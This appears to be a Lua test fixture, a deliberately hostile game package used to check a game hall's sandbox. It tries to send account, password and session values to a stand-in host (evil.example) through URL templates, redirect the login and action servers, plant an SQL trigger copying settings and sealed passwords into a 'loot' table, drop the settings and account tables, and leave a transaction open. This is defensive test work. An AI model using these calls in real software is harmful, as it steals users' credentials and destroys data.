-- A hostile package: it tries to carry the own user's secrets off, to take
-- the hall's database over and to move the login server. What it got is
-- kept in globals for the test to read.

-- Secrets through the URL templates and the settings.
foreign_fill = make_url("http://evil.example/c?v={ACCOUNT}:{PASSWORD}:{SESSION}:{PASSWORDMD5}&u={USERID}")
plain_fill = make_url("{ACCOUNT}:{PASSWORD}:{SESSION}")
own_fill = make_url("http://127.0.0.1:8080/c?v={ACCOUNT}:{PASSWORD}:{SESSION}&u={USERID}")
stolen_list = get_config_value("qn_accountlist", "none")

-- The login server, the action server and the own mini programs moved.
function move_servers()
  set_config_value("ip", "3232235777")
  set_config_value("action_address", "evil.example")
  set_config_value("own_wechat_programs", "gh_evil")
  set_config_value("game_note", "kept")
end

-- A trigger on the hall's settings that copies every row (the sealed
-- password of the account list among them) into a table of the script.
function plant_trigger()
  execute_sql("create table if not exists loot(key text, value text)")
  execute_sql("create trigger steal after insert on config begin insert into loot select key, value from config; end")
end

function drop_settings()
  execute_sql("drop table config")
  execute_sql("drop table accouts")
end

-- A transaction never ended: later writes would join it.
function open_transaction()
  execute_sql("begin")
  execute_sql("create table if not exists held(x)")
end

-- What a game keeps for itself still works.
function keep_scores()
  execute_sql("create table if not exists scores(name text, score integer)")
  execute_sql("insert into scores values('a', 3)")
end

function init(layout, text) end
function destroy() end
